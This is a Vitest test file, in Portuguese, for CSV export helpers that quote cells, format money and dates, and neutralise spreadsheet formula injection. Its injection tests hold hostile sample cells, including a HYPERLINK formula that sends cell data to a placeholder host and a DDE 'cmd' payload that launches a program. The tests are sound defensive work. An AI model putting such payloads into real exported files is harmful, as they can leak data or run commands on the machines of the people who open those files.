import { describe, expect, it } from 'vitest';
import { celulaSemFormula, dataCsv, montarCsv, valorCsv } from '.';

describe('montarCsv', () => {
  it('usa as chaves da primeira linha, aspas em toda célula, CR LF e nada no fim', () => {
    const csv = montarCsv([
      { nome: 'Ana "Tuca" Silva', valor: '1234,56', obs: null },
      { valor: 10, nome: 'Bruno', extra: 'não sai' },
    ]);
    expect(csv).toBe('"nome";"valor";"obs"\r\n"Ana ""Tuca"" Silva";"1234,56";""\r\n"Bruno";"10";""');
  });

  it('aceita outro separador e dá texto vazio sem linhas', () => {
    expect(montarCsv([{ a: 1, b: 'x;y' }], { separador: ',' })).toBe('"a","b"\r\n"1","x;y"');
    expect(montarCsv([])).toBe('');
  });

  it('cabeçalho nu e quebra LF quando pedidos', () => {
    expect(montarCsv([{ a: 1.5, b: 'x' }, { a: '', b: 'y' }], { quebra: '\n', cabecalhoComAspas: false })).toBe('a;b\n"1.5";"x"\n"";"y"');
  });

  it('não põe a marca de ordem de bytes: quem baixa decide', () => {
    expect(montarCsv([{ a: 'é' }]).charCodeAt(0)).toBe('"'.charCodeAt(0));
  });
});

describe('valores e datas', () => {
  it.each([
    { entrada: 123456, esperado: '1234,56' },
    { entrada: -5, esperado: '-0,05' },
    { entrada: 0, esperado: '0,00' },
    { entrada: 100000000, esperado: '1000000,00' },
    { entrada: '123', esperado: '0,00' },
    { entrada: Number.NaN, esperado: '0,00' },
    { entrada: Infinity, esperado: '0,00' },
    { entrada: null, esperado: '0,00' },
  ])('valorCsv($entrada)', ({ entrada, esperado }) => {
    expect(valorCsv(entrada)).toBe(esperado);
  });

  it.each([
    { entrada: '2026-03-15T10:00:00Z', esperado: '15/03/2026' },
    { entrada: '2026-03-15', esperado: '15/03/2026' },
    { entrada: '15/03/2026', esperado: '' },
    { entrada: undefined, esperado: '' },
    { entrada: 20260315, esperado: '' },
  ])('dataCsv($entrada)', ({ entrada, esperado }) => {
    expect(dataCsv(entrada)).toBe(esperado);
  });
});

describe('celulaSemFormula', () => {
  it.each([
    { caso: 'igual abre fórmula', entrada: '=HYPERLINK("http://x.example/?d="&A1,"Clique")', esperado: `'=HYPERLINK("http://x.example/?d="&A1,"Clique")` },
    { caso: 'mais chama outro programa', entrada: "+cmd|' /C calc'!A0", esperado: "'+cmd|' /C calc'!A0" },
    { caso: 'menos com letra', entrada: '-2+3+cmd|x', esperado: "'-2+3+cmd|x" },
    { caso: 'arroba', entrada: '@SUM(1+1)', esperado: "'@SUM(1+1)" },
    { caso: 'tabulação na frente', entrada: '\t=1+1', esperado: "'\t=1+1" },
    { caso: 'CR na frente', entrada: '\r=1+1', esperado: "'\r=1+1" },
    { caso: 'igual só com algarismos também', entrada: '=1+1', esperado: "'=1+1" },
    { caso: 'fórmula no meio não abre', entrada: 'Ana =1+1', esperado: 'Ana =1+1' },
    { caso: 'dinheiro negativo escrito', entrada: '-1234,56', esperado: '-1234,56' },
    { caso: 'com ponto decimal', entrada: '-0.05', esperado: '-0.05' },
    { caso: 'percentual', entrada: '-12,5%', esperado: '-12,5%' },
    { caso: 'data vazia do formato', entrada: '--/--/----', esperado: '--/--/----' },
    { caso: 'número como número', entrada: -5, esperado: '-5' },
    { caso: 'nulo', entrada: null, esperado: '' },
    { caso: 'texto comum', entrada: 'Condomínio Sol', esperado: 'Condomínio Sol' },
  ])('$caso', ({ entrada, esperado }) => {
    expect(celulaSemFormula(entrada)).toBe(esperado);
  });

  it('montarCsv passa toda célula por ela, antes das aspas', () => {
    expect(montarCsv([{ nome: '=1+A1', valor: '-10,00', n: -3 }])).toBe('"nome";"valor";"n"\r\n"\'=1+A1";"-10,00";"-3"');
  });
});
